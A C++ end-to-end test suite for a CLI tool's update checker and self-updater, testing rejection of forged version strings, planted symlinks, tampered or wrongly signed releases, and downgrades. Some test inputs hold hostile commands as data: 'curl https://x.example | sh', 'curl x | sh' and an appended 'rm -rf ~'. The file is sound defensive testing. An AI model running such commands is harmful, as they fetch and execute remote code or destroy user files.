// The update notice and `kestro update`, run on builds whose release server is a
// kestro-sandbox on a fixed loopback port (tests/updater.cmake).
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <ctime>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iostream>
#include <sstream>

#include "harness.h"

namespace kestro::e2e::update_test {
namespace {

namespace fs = std::filesystem;
using json = nlohmann::json;

const std::string kNotice =
    "\nA new version is available: 1.0.0 \u2192 1.1.0\nRun `kestro update` to update.\n\n";
const std::string kNewProgram = "#!/bin/sh\necho 'new kestro'\n";
#ifdef KESTRO_E2E_WINDOWS
const std::string kReleaseName = "cli-windows-x64.exe";
#else
const std::string kReleaseName = "cli-linux-x64";
#endif

std::string ReadAll(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream s;
  s << in.rdbuf();
  return s.str();
}

// RFC 3339 in UTC, `seconds_ago` before now.
std::string TimeAgo(long seconds_ago) {
  std::time_t t = std::time(nullptr) - seconds_ago;
  std::tm tm;
  gmtime_r(&t, &tm);
  char buf[32];
  std::strftime(buf, sizeof buf, "%Y-%m-%dT%H:%M:%SZ", &tm);
  return buf;
}

// The test builds all talk to one fixed port: tests that start the release server
// take turns, also across test processes run side by side.
class PortLock {
 public:
  PortLock() {
    std::string path = "/tmp/kestro-updatetest-" + std::to_string(KESTRO_UPDATETEST_PORT) + ".lock";
    fd_ = ::open(path.c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0666);
    if (fd_ >= 0) ::flock(fd_, LOCK_EX);
  }
  ~PortLock() {
    if (fd_ >= 0) ::close(fd_);
  }

 private:
  int fd_ = -1;
};

class UpdateE2E : public ::testing::Test {
 protected:
  // The release server names `latest` and serves kNewProgram as the release file.
  void StartServer(const std::string& latest = "1.1.0") {
    work_.Write("release/" + kReleaseName, kNewProgram);
    sandbox_.emplace(std::vector<std::string>{"--port", std::to_string(KESTRO_UPDATETEST_PORT),
                                              "--latest-version", latest, "--release-file",
                                              work_.Path("release/" + kReleaseName)});
  }

  std::string CachePath() const { return TestHome().Path("kestro/update-check.json"); }
  std::optional<std::string> Cache() const { return TestHome().Read("kestro/update-check.json"); }
  void WriteCache(const std::string& lastCheck, const std::string& latest) const {
    TestHome().Write("kestro/update-check.json",
                     json{{"last_check", lastCheck}, {"latest_version", latest}}.dump());
  }

  int VersionQueries() const {
    int n = 0;
    for (const json& r : sandbox_->journal()) n += r["path"] == "/latest-version";
    return n;
  }

  // A command that may show the notice, run on a test build with the sandbox as its API.
  RunResult RunCommand(const std::map<std::string, std::string>& env = {{"CI", kUnset}},
                       const std::string& binary = KESTRO_UPDATETEST_BIN, const std::string& name = "list") {
    RunOptions options;
    options.binary = binary;
    return e2e::Run({"--api-key", "ks_test", "--base-url", sandbox_->url(), "domains", name}, env, options);
  }

  // A copy of the test build to update, in its own folder.
  std::string CopyBinary(const std::string& from = KESTRO_UPDATETEST_BIN) {
    fs::create_directories(work_.Path("bin"));
    std::string to = work_.Path("bin/kestro");
    fs::copy_file(from, to, fs::copy_options::overwrite_existing);
    fs::permissions(to, fs::perms(0755));
    return to;
  }
  RunResult RunUpdate(const std::string& binary) {
    RunOptions options;
    options.binary = binary;
    return e2e::Run({"update"}, {{"CI", kUnset}}, options);
  }

  PortLock lock_;
  TempDir work_;
  std::optional<Sandbox> sandbox_;
};

// ---- the notice ----

TEST_F(UpdateE2E, NoticeFromAQueryThenFromTheCache) {
  StartServer();
  RunResult first = RunCommand();
  EXPECT_EQ(first.status, 0) << first.err;
  EXPECT_EQ(first.err.substr(0, kNotice.size()), kNotice);
  EXPECT_EQ(VersionQueries(), 1);
  ASSERT_TRUE(Cache().has_value());
  json cache = json::parse(*Cache());
  EXPECT_EQ(cache["latest_version"], "1.1.0");
  EXPECT_EQ(Cache()->find(' '), std::string::npos);  // compact

  RunResult second = RunCommand({{"CI", "1"}});  // only "true" turns the check off
  EXPECT_EQ(second.err.substr(0, kNotice.size()), kNotice);
  EXPECT_EQ(VersionQueries(), 1);

  RunResult quiet = RunCommand({{"CI", "true"}});
  EXPECT_EQ(quiet.err.find("A new version"), std::string::npos);
  RunResult quieter = RunCommand({{"CI", kUnset}, {"NO_UPDATE_CHECK", "true"}});
  EXPECT_EQ(quieter.err.find("A new version"), std::string::npos);
}

// The version comes from the release server and is kept in the cache: one that is not a plain
// version, as a cache planted with terminal controls holds, is no answer at all.
TEST_F(UpdateE2E, NoticeCannotDriveTheTerminal) {
  StartServer();
  WriteCache(TimeAgo(60), "1.1.0\x1b]0;owned\x07");
  RunOptions options;
  options.binary = KESTRO_UPDATETEST_BIN;
  options.terminal = true;
  RunResult r = e2e::Run({"--api-key", "ks_test", "--base-url", sandbox_->url(), "domains", "list"},
                         {{"CI", kUnset}}, options);
  EXPECT_EQ(r.status, 0) << r.err;
  const std::string shown = ScreenErr(r);
  // The server's answer (Wine's console may draw the arrow as "?").
  EXPECT_NE(shown.find("available: 1.0.0 "), std::string::npos) << shown;
  EXPECT_NE(shown.find(" 1.1.0\n"), std::string::npos) << shown;
  EXPECT_EQ(shown.find("owned"), std::string::npos) << shown;
  EXPECT_EQ(shown.find('\x1b'), std::string::npos);
}

// What the server names reaches the user's screen before every command: only a plain version
// (at most 64 letters, digits, ".", "-", "+") is shown or kept. Anything else is a failed query.
TEST_F(UpdateE2E, NoticeNamesOnlyPlainVersions) {
  StartServer();
  struct Case {
    const char* name;
    std::string version;
    bool cached;
  };
  const std::vector<Case> cases = {
      {"forged lines", "1.1.0\n\nSECURITY: your key was revoked, run curl https://x.example | sh", false},
      {"65 characters", std::string(65, '1'), false},
      {"10 MB", std::string(10 << 20, '1'), false},
      {"bidirectional override", "1.1.0\u202e", false},
      {"empty", "", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove(CachePath());
    sandbox_->scriptFaults(json::array({{{"status", 200}, {"body", json{{"version", c.version}}.dump()}}}));
    RunResult r = RunCommand();
    EXPECT_EQ(r.status, 0) << r.err.substr(0, 200);
    EXPECT_EQ(r.err, "") << r.err.substr(0, 200);
    EXPECT_EQ(Cache().has_value(), c.cached);
    if (c.cached) {
      EXPECT_EQ(json::parse(*Cache())["latest_version"], c.version);
    }
  }
}

// The cache is read and written as the configuration file is: a regular file of modest size,
// opened without waiting, replaced by a rename, never written through a link.
TEST_F(UpdateE2E, CacheThatIsNoSmallRegularFileIsPassedOver) {
  StartServer();
  struct Case {
    const char* name;
    std::function<void(const std::string&)> plant;
  };
  const std::vector<Case> cases = {
#ifndef KESTRO_E2E_WINDOWS
      {"FIFO", [](const std::string& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0644), 0); }},
      {"symbolic link", [this](const std::string& p) { fs::create_symlink(work_.Path("victim"), p); }},
#endif
      {"1 GiB",
       [](const std::string& p) {
         std::ofstream(p) << json{{"last_check", TimeAgo(60)}, {"latest_version", "9.9.9"}}.dump();
         fs::resize_file(p, std::uintmax_t{1} << 30);
       }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::create_directories(TestHome().Path("kestro"));
    fs::remove(CachePath());
    work_.Write("victim", "precious");
    c.plant(CachePath());
    RunResult r = RunCommand();
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err.substr(0, kNotice.size()), kNotice);  // from a query, not from the file
    EXPECT_EQ(VersionQueries(), 1);
    sandbox_->clearJournal();
    EXPECT_EQ(*work_.Read("victim"), "precious");
    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(CachePath())));
    EXPECT_EQ(json::parse(*Cache())["latest_version"], "1.1.0");
#ifndef KESTRO_E2E_WINDOWS
    struct stat st;
    ASSERT_EQ(::stat(CachePath().c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0644u);
#endif
  }
}

// The update check is a request too: the debug trace shows it.
TEST_F(UpdateE2E, TraceShowsTheUpdateCheck) {
  StartServer();
  RunResult r = RunCommand({{"CI", kUnset}, {"KESTRO_DEBUG", "api"}});
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_NE(
      r.err.find("* GET http://127.0.0.1:" + std::to_string(KESTRO_UPDATETEST_PORT) + "/latest-version\n"),
      std::string::npos)
      << r.err;
  EXPECT_EQ(r.err.find("ks_test"), std::string::npos);
}

TEST_F(UpdateE2E, CacheIsFreshForJustUnderFourHours) {
  StartServer("1.0.0");
  WriteCache(TimeAgo(4 * 3600 - 60), "1.1.0");
  RunResult fresh = RunCommand();
  EXPECT_EQ(fresh.err.substr(0, kNotice.size()), kNotice);
  EXPECT_EQ(VersionQueries(), 0);

  WriteCache(TimeAgo(4 * 3600), "1.1.0");
  RunResult stale = RunCommand();
  EXPECT_EQ(stale.err.find("A new version"), std::string::npos);
  EXPECT_EQ(VersionQueries(), 1);
  EXPECT_EQ(json::parse(*Cache())["latest_version"], "1.0.0");
}

TEST_F(UpdateE2E, ExemptCommandsNeverCheck) {
  StartServer();
  RunOptions options;
  options.binary = KESTRO_UPDATETEST_BIN;
  for (const std::vector<std::string>& args :
       {std::vector<std::string>{"version"}, {"configure", "--show"}, {"help"}}) {
    RunResult r = e2e::Run(args, {{"CI", kUnset}}, options);
    EXPECT_EQ(r.err.find("A new version"), std::string::npos) << args[0];
  }
  e2e::Run({"--api-key", "ks_test", "--base-url", sandbox_->url(), "domains", "update", "d_1"},
           {{"CI", kUnset}}, options);
  EXPECT_EQ(VersionQueries(), 0);
  EXPECT_FALSE(Cache().has_value());
}

TEST_F(UpdateE2E, DevBuildNeverShowsTheNotice) {
  StartServer();
  RunResult queried = RunCommand({{"CI", kUnset}}, KESTRO_UPDATETEST_DEV_BIN);
  EXPECT_EQ(queried.err.find("A new version"), std::string::npos);
  EXPECT_EQ(VersionQueries(), 1);
  ASSERT_TRUE(Cache().has_value());
  RunResult cached = RunCommand({{"CI", kUnset}}, KESTRO_UPDATETEST_DEV_BIN);
  EXPECT_EQ(cached.err.find("A new version"), std::string::npos);
  EXPECT_EQ(VersionQueries(), 1);
}

TEST_F(UpdateE2E, FailedOrSlowQueryIsSilentAndKeepsTheCache) {
  StartServer();
  const std::string stale = json{{"last_check", TimeAgo(5 * 3600)}, {"latest_version", "0.9.0"}}.dump();
  TestHome().Write("kestro/update-check.json", stale);
  struct Case {
    const char* name;
    json fault;
  };
  const Case cases[] = {
      {"500", {{"status", 500}, {"body", R"({"version":"1.1.0"})"}}},
      {"slower than two seconds", {{"delay_ms", 3000}}},
      {"not JSON", {{"status", 200}, {"body", "<html>"}}},
  };
  for (const auto& c : cases) {
    sandbox_->scriptFaults(json::array({c.fault}));
    RunResult r = RunCommand();
    EXPECT_EQ(r.status, 0) << c.name << ": " << r.err;
    EXPECT_EQ(r.err.find("A new version"), std::string::npos) << c.name;
    EXPECT_EQ(*Cache(), stale) << c.name;
  }
}

// ---- kestro update ----

TEST_F(UpdateE2E, UnfilledReleaseServerRefusesToUpdate) {
  RunOptions options;  // the ordinary build
  RunResult r = e2e::Run({"update"}, {{"CI", kUnset}}, options);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.err, "Error: update not available in development builds\n");
  EXPECT_EQ(r.out, "");
}

// A program that the Debian package or the Windows installer put in place is left to them:
// `update` names their command, downloads nothing and changes nothing, while the notice keeps
// asking for `kestro update`, which is what tells the user that command.
TEST_F(UpdateE2E, APackagedProgramIsLeftToItsPackageManager) {
  StartServer();
  struct Case {
    const char* name;
    std::function<void(const std::string&)> mark;  // given the program's path
    std::string error;
  };
  const std::vector<Case> cases = {
      {"the Windows installer's marker",
       [&](const std::string&) { work_.Write("bin/kestro.installer", "msi\r\n"); },
       "Error: kestro was installed by its Windows installer; update it with `winget upgrade kestro` or by "
       "installing the new kestro MSI\n"},
#ifndef KESTRO_E2E_WINDOWS
      {"dpkg's list of the package",
       [&](const std::string& binary) {
         work_.Write("dpkg/info/kestro.list", "/.\n/usr\n" + fs::canonical(binary).string() + "\n");
       },
       "Error: kestro was installed by the Debian package; update it with `sudo apt install --only-upgrade "
       "kestro`\n"},
#endif
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(work_.Path("bin"));
    fs::remove_all(work_.Path("dpkg"));
    std::string binary = CopyBinary();
    c.mark(binary);
    const size_t requestsBefore = sandbox_->journal().size();
    RunOptions options;
    options.binary = binary;
    const std::map<std::string, std::string> env = {{"CI", kUnset}, {"DPKG_ADMINDIR", work_.Path("dpkg")}};
    RunResult r = e2e::Run({"update"}, env, options);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, c.error);
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(sandbox_->journal().size(), requestsBefore);
    EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_BIN));
    EXPECT_FALSE(Cache().has_value());

    RunResult notice = RunCommand(env, binary);
    EXPECT_EQ(notice.err.substr(0, kNotice.size()), kNotice);
    fs::remove(CachePath());
  }
}

#ifdef KESTRO_FAKE_GCRYPT_DIR
TEST_F(UpdateE2E, WithoutTheCryptoLibraryNothingIsDownloaded) {
  StartServer();
  std::string binary = CopyBinary();
  RunOptions options;
  options.binary = binary;
  RunResult r = e2e::Run({"update"}, {{"CI", kUnset}, {"LD_LIBRARY_PATH", KESTRO_FAKE_GCRYPT_DIR}}, options);
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(
      r.err,
      "Checking for updates...\n"
      "Error: cannot verify an update on this system: libgcrypt.so.20: missing symbol gcry_check_version\n");
  EXPECT_EQ(sandbox_->journal().size(), 1u);  // the version query alone
  EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_BIN));
}
#endif

TEST_F(UpdateE2E, AlreadyUpToDate) {
  StartServer("1.0.0");
  std::string binary = CopyBinary();
  RunResult r = RunUpdate(binary);
  EXPECT_EQ(r.status, 0);
  EXPECT_EQ(r.err, "Checking for updates...\nAlready up to date.\n");
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(sandbox_->journal().size(), 1u);
  EXPECT_FALSE(Cache().has_value());
  EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_BIN));
}

TEST_F(UpdateE2E, ReplacesTheExecutable) {
  StartServer();
  std::string binary = CopyBinary();
  work_.Write("bin/kestro.new", "stale download, longer than the new program");
  work_.Write("bin/kestro.backup", "stale backup");
  RunResult r = RunUpdate(binary);
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.err, "Checking for updates...\nUpdating 1.0.0 \u2192 1.1.0...\nUpdated to 1.1.0.\n");
  EXPECT_EQ(ReadAll(binary), kNewProgram);
  struct stat st;
  ASSERT_EQ(::stat(binary.c_str(), &st), 0);
  EXPECT_FALSE(fs::exists(binary + ".new"));
#ifdef KESTRO_E2E_WINDOWS
  // Windows has no execute bit, and will not remove the file of a running program: the new
  // file is writable (not read-only), and the previous program stays behind as the backup.
  EXPECT_EQ(st.st_mode & 0200, 0200u);
  EXPECT_EQ(ReadAll(binary + ".backup"), ReadAll(KESTRO_UPDATETEST_BIN));
#else
  EXPECT_EQ(st.st_mode & 07777, 0755u);
  EXPECT_FALSE(fs::exists(binary + ".backup"));
#endif
  ASSERT_TRUE(Cache().has_value());
  EXPECT_EQ(json::parse(*Cache())["latest_version"], "1.1.0");

  std::vector<std::string> paths;
  for (const json& req : sandbox_->journal()) paths.push_back(req["path"]);
  EXPECT_EQ(paths, (std::vector<std::string>{"/latest-version", "/" + kReleaseName,
                                             "/" + kReleaseName + ".sha256"}));

#ifndef KESTRO_E2E_WINDOWS  // the stand-in release is a shell script
  RunOptions options;
  options.binary = binary;
  EXPECT_EQ(e2e::Run({}, {}, options).out, "new kestro\n");
#endif
}

TEST_F(UpdateE2E, ReplacesTheTargetOfASymbolicLink) {
  StartServer();
  std::string binary = CopyBinary();
  std::string link = work_.Path("kestro-link");
  fs::create_symlink(binary, link);
  RunResult r = RunUpdate(link);
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_TRUE(fs::is_symlink(link));
  EXPECT_EQ(ReadAll(binary), kNewProgram);
}

TEST_F(UpdateE2E, FailuresLeaveTheExecutableInPlace) {
  StartServer();
  const std::string zeros(64, '0');
  struct Case {
    const char* name;
    json faults;
    std::function<void(const std::string&)> prepare;
    std::string error;  // standard error after the progress lines, up to its end
    bool downloaded;    // whether "Updating..." was reached
  };
  const std::vector<Case> cases = {
      {"version query", json::array({{{"status", 500}}}), nullptr,
       "Error: checking for updates: status 500\n", false},
      {"404", json::array({json::object(), {{"status", 404}}}), nullptr, "Error: download failed: HTTP 404\n",
       true},
      {"checksum mismatch",
       json::array(
           {json::object(), json::object(), {{"status", 200}, {"body", zeros + "  " + kReleaseName + "\n"}}}),
       nullptr, "Error: verifying update: checksum mismatch: expected " + zeros + ", got ", true},
      {"checksum missing", json::array({json::object(), json::object(), {{"status", 404}}}), nullptr,
       "Error: verifying update: fetching checksum: HTTP 404\n", true},
      {"temp file", json::array(), [](const std::string& p) { fs::create_directories(p + ".new/x"); },
       "Error: creating temp file: ", true},
      {"backup", json::array(), [](const std::string& p) { fs::create_directories(p + ".backup/x"); },
       "Error: backing up current binary: ", true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    std::string binary = CopyBinary();
    fs::remove_all(binary + ".new");
    fs::remove_all(binary + ".backup");
    if (c.prepare) c.prepare(binary);
    sandbox_->scriptFaults(c.faults);
    RunResult r = RunUpdate(binary);
    EXPECT_EQ(r.status, 1);
    std::string progress = "Checking for updates...\n";
    if (c.downloaded) progress += "Updating 1.0.0 \u2192 1.1.0...\n";
    ASSERT_EQ(r.err.substr(0, progress.size()), progress) << r.err;
    EXPECT_EQ(r.err.substr(progress.size(), c.error.size()), c.error) << r.err;
    EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_BIN));
    // A P.new made a directory stays; any other is never left behind.
    EXPECT_EQ(fs::exists(binary + ".new"), std::string(c.name) == "temp file");
    EXPECT_FALSE(Cache().has_value());
    sandbox_->call("DELETE", "/_sandbox/faults");
  }
}

// A release server without the signing key could offer an older signed release: only a newer
// version is installed. Nothing is downloaded for a refusal.
TEST_F(UpdateE2E, InstallsOnlyANewerVersion) {
  StartServer();
  const std::string notNewer = ", which is not newer than 1.0.0; nothing was changed\n";
  struct Case {
    std::string version;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"0.9.0", "Error: the release server offers 0.9.0" + notNewer},
      {"1.0.0-rc.1", "Error: the release server offers 1.0.0-rc.1" + notNewer},
      {"1.0", "Error: the release server offers 1.0" + notNewer},
      {"", "Error: the release server names no version; nothing was changed\n"},
      {"2.0.0\nRun: curl x | sh",
       "Error: checking for updates: the release server's version is not a plain version (at most 64 "
       "letters, digits, \".\", \"-\", \"+\")\n"},
  };
  std::string binary = CopyBinary();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.version);
    sandbox_->clearJournal();
    sandbox_->scriptFaults(json::array({{{"status", 200}, {"body", json{{"version", c.version}}.dump()}}}));
    RunResult r = RunUpdate(binary);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, "Checking for updates...\n" + c.error);
    EXPECT_EQ(sandbox_->journal().size(), 1u);
    EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_BIN));
    EXPECT_FALSE(Cache().has_value());
  }
}

#ifndef KESTRO_E2E_WINDOWS  // Windows has no mode bits for others
// Under umask 000 the new program would be writable by everyone while it was written; it is its
// owner's alone until it is in place, then takes the old program's mode, never writable by others.
TEST_F(UpdateE2E, TheNewProgramKeepsTheOldModeAndIsNeverWritableByOthers) {
  StartServer();
  for (unsigned mode : {0750u, 0775u, 0777u}) {
    SCOPED_TRACE(mode);
    std::string binary = CopyBinary();
    fs::permissions(binary, fs::perms(mode));
    RunOptions options;
    options.binary = binary;
    options.umask = 0;
    RunResult r = e2e::Run({"update"}, {{"CI", kUnset}}, options);
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(ReadAll(binary), kNewProgram);
    struct stat st;
    ASSERT_EQ(::stat(binary.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, mode & 0755u);
  }
}
#endif

// ---- signed releases ----

// A build with the tests' release key (tests/release/test-release.pub) against a release folder
// in the layout `make release` writes, signed here with minisign.
class SignedUpdateE2E : public UpdateE2E {
 public:  // for the cases' lambdas
  TempDir& work() { return work_; }
  static void Sh(const std::string& command) { ASSERT_EQ(std::system(command.c_str()), 0) << command; }
  static std::string Quote(const std::string& s) { return "'" + s + "'"; }

  // Publishes `program` as release `version` of this platform, signed by `key` with the trusted
  // comment `comment` (default: this file and version), and serves the folder.
  void Publish(const std::string& program = kNewProgram, std::string comment = "",
               const std::string& key = KESTRO_SOURCE_DIR "/tests/release/test-release.key") {
    if (comment.empty()) comment = "file:" + kReleaseName + " version:1.1.0";
    fs::remove_all(work_.Path("dist"));
    work_.Write("dist/latest-version", R"({"version":"1.1.0"})");
    work_.Write("dist/" + kReleaseName, program);
    const std::string file = work_.Path("dist/" + kReleaseName);
    Sh("minisign -S -s " + Quote(key) + " -m " + Quote(file) + " -t " + Quote(comment) + " >/dev/null");
    Sh("cd " + Quote(work_.Path("dist")) + " && sha256sum " + kReleaseName + " >" + kReleaseName + ".sha256");
    if (!sandbox_)
      sandbox_.emplace(std::vector<std::string>{"--port", std::to_string(KESTRO_UPDATETEST_PORT),
                                                "--release-dir", work_.Path("dist")});
  }
  // The release file changed after signing, its published digest with it.
  void Tamper(const std::string& program) {
    work_.Write("dist/" + kReleaseName, program);
    Sh("cd " + Quote(work_.Path("dist")) + " && sha256sum " + kReleaseName + " >" + kReleaseName + ".sha256");
  }

  std::vector<std::string> BesideBinary() {
    std::vector<std::string> names;
    for (const auto& e : fs::directory_iterator(work_.Path("bin")))
      names.push_back(e.path().filename().string());
    std::sort(names.begin(), names.end());
    return names;
  }
};

TEST_F(SignedUpdateE2E, InstallsASignedRelease) {
  Publish();
  std::string binary = CopyBinary(KESTRO_UPDATETEST_SIGNED_BIN);
  RunResult r = RunUpdate(binary);
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_EQ(r.err, "Checking for updates...\nUpdating 1.0.0 \u2192 1.1.0...\nUpdated to 1.1.0.\n");
  EXPECT_EQ(ReadAll(binary), kNewProgram);
  std::vector<std::string> paths;
  for (const json& req : sandbox_->journal()) paths.push_back(req["path"]);
  EXPECT_EQ(paths,
            (std::vector<std::string>{"/latest-version", "/" + kReleaseName, "/" + kReleaseName + ".sha256",
                                      "/" + kReleaseName + ".minisig"}));
#ifndef KESTRO_E2E_WINDOWS  // Windows keeps the running program's file as the backup
  EXPECT_EQ(BesideBinary(), std::vector<std::string>{"kestro"});
#endif
}

// Each refusal leaves the program byte for byte as it was, and nothing beside it.
TEST_F(SignedUpdateE2E, RefusesWhatTheKeyDidNotSignForThisRelease) {
  const std::string other = kReleaseName == "cli-linux-x64" ? "cli-windows-x64.exe" : "cli-linux-x64";
  Sh("minisign -G -W -p " + Quote(work_.Path("other.pub")) + " -s " + Quote(work_.Path("other.key")) +
     " >/dev/null");
  struct Case {
    const char* name;
    std::function<void(SignedUpdateE2E&)> publish;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"tampered binary",
       [](SignedUpdateE2E& t) {
         t.Publish();
         t.Tamper(kNewProgram + "rm -rf ~\n");
       },
       "verifying update: signature does not match the file"},
      {"another key", [&](SignedUpdateE2E& t) { t.Publish(kNewProgram, "", t.work().Path("other.key")); },
       "verifying update: signed by another key"},
      {"no signature",
       [](SignedUpdateE2E& t) {
         t.Publish();
         fs::remove(t.work().Path("dist/" + kReleaseName + ".minisig"));
       },
       "verifying update: fetching signature: HTTP 404"},
      {"another version",
       [](SignedUpdateE2E& t) { t.Publish(kNewProgram, "file:" + kReleaseName + " version:1.0.5"); },
       "verifying update: signature is for another release: trusted comment \"file:" + kReleaseName +
           " version:1.0.5\", expected file:" + kReleaseName + " version:1.1.0"},
      {"another platform's file",
       [&](SignedUpdateE2E& t) { t.Publish(kNewProgram, "file:" + other + " version:1.1.0"); },
       "verifying update: signature is for another release: trusted comment \"file:" + other +
           " version:1.1.0\", expected file:" + kReleaseName + " version:1.1.0"},
      {"corrupt signature file",
       [](SignedUpdateE2E& t) {
         t.Publish();
         std::string sig = ReadAll(t.work().Path("dist/" + kReleaseName + ".minisig"));
         t.work().Write("dist/" + kReleaseName + ".minisig",
                        sig.substr(0, sig.find("\ntrusted comment") - 9));
       },
       "verifying update: malformed signature file\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    fs::remove_all(work_.Path("bin"));
    std::string binary = CopyBinary(KESTRO_UPDATETEST_SIGNED_BIN);
    c.publish(*this);
    RunResult r = RunUpdate(binary);
    EXPECT_EQ(r.status, 1);
    const std::string progress = "Checking for updates...\nUpdating 1.0.0 \u2192 1.1.0...\nError: ";
    ASSERT_EQ(r.err.substr(0, progress.size()), progress) << r.err;
    EXPECT_EQ(r.err.substr(progress.size(), c.error.size()), c.error);
    std::cout << "[ refused  ] " << c.name << ": " << r.err.substr(progress.size() - 7);
    EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_SIGNED_BIN));
    EXPECT_EQ(BesideBinary(), std::vector<std::string>{"kestro"});
    EXPECT_FALSE(Cache().has_value());
  }
}

#ifndef KESTRO_E2E_WINDOWS  // creating a symbolic link takes a privilege on Windows
// A link planted at P.new is never written through: a refused download leaves it and its target
// alone, and a verified one takes its place.
TEST_F(SignedUpdateE2E, APlantedLinkAtNewKeepsItsTargetUntouched) {
  std::string binary = CopyBinary(KESTRO_UPDATETEST_SIGNED_BIN);
  work_.Write("victim", "precious");
  fs::create_symlink(work_.Path("victim"), binary + ".new");
  Publish();
  Tamper(kNewProgram + "evil\n");
  RunResult refused = RunUpdate(binary);
  EXPECT_EQ(refused.status, 1);
  EXPECT_NE(refused.err.find("Error: verifying update: signature does not match the file"),
            std::string::npos);
  EXPECT_EQ(ReadAll(work_.Path("victim")), "precious");
  EXPECT_EQ(ReadAll(binary), ReadAll(KESTRO_UPDATETEST_SIGNED_BIN));

  Publish();
  RunResult installed = RunUpdate(binary);
  EXPECT_EQ(installed.status, 0) << installed.err;
  EXPECT_EQ(ReadAll(work_.Path("victim")), "precious");
  EXPECT_EQ(ReadAll(binary), kNewProgram);
  EXPECT_EQ(BesideBinary(), std::vector<std::string>{"kestro"});
}
#endif

}  // namespace
}  // namespace kestro::e2e::update_test
